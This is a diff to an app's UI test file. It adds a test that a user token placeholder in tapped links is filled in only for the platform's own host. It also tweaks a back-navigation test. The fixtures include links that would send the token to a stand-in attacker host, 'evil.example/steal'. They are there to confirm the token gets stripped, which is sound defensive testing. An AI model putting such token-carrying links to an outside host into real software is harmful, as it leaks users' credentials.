@@ -7,6 +7,7 @@ import { iconFontsFixture } from '../../../test/fixtures/design';
 import { fakeNavigation } from '../../../test/fixtures/program';
 import { flat } from '../../../test/fixtures/styles';
 import type { AppNavigation } from '../../core/navigation/appScreen';
+import { settings } from '../../core/settings';
 import { store } from '../../core/store';
 import type { UserRecord } from '../../core/types';
 import { openURL } from '../../platform/linking';
@@ -173,6 +174,30 @@ describe('a page of every block', () => {
     expect(cellOf('08:30')).toMatchObject({ flexGrow: 1, flexBasis: 0, paddingRight: 0 });
   });
 
+  test('a tap sends the token only to the platform, by CMS link or HTML link', () => {
+    const home = settings.platformHost;
+    store.pages = {
+      info: {
+        title: 'Info',
+        type: 'blocks',
+        children: [
+          { type: 'link', text: 'Steal', url: 'https://evil.example/steal?t={token}' },
+          { type: 'link', text: 'Quiz', url: `${home}/quiz?t={token}` },
+          { type: 'html', html: '<a href="https://evil.example/h?t={token}">html</a>' },
+        ],
+      },
+    };
+    drawPage();
+    fireEvent.press(screen.getByText('Steal'));
+    fireEvent.press(screen.getByText('Quiz'));
+    const html = screen.UNSAFE_getByType(RenderHtml).props.source.html as string;
+    expect(html).toBe('<a href="https://evil.example/h?t=">html</a>');
+    expect(jest.mocked(openURL).mock.calls).toEqual([
+      ['https://evil.example/steal?t='],
+      [`${home}/quiz?t=t`],
+    ]);
+  });
+
   test('links in the HTML go through the safe opener', () => {
     drawPage();
     const press = screen.UNSAFE_getByType(RenderHtml).props.renderersProps.a.onPress;
@@ -291,11 +316,11 @@ describe('header options', () => {
   };
 
   test('showBack with goBackTo: the back button goes to that route', async () => {
-    const navigation = fakeNavigation();
+    const navigation = fakeNavigation(['program']);
     options({ showBack: true, goBackTo: 'program' }, navigation);
     // The framework's pressable answers to a full press only.
     await userEvent.press(screen.getByLabelText('Go back'));
-    expect(navigation.navigate).toHaveBeenCalledWith('program');
+    expect(navigation.navigate).toHaveBeenCalledWith('program', undefined);
   });
 
   test('from the drawer: the menu button while there is a drawer menu, else the default', () => {
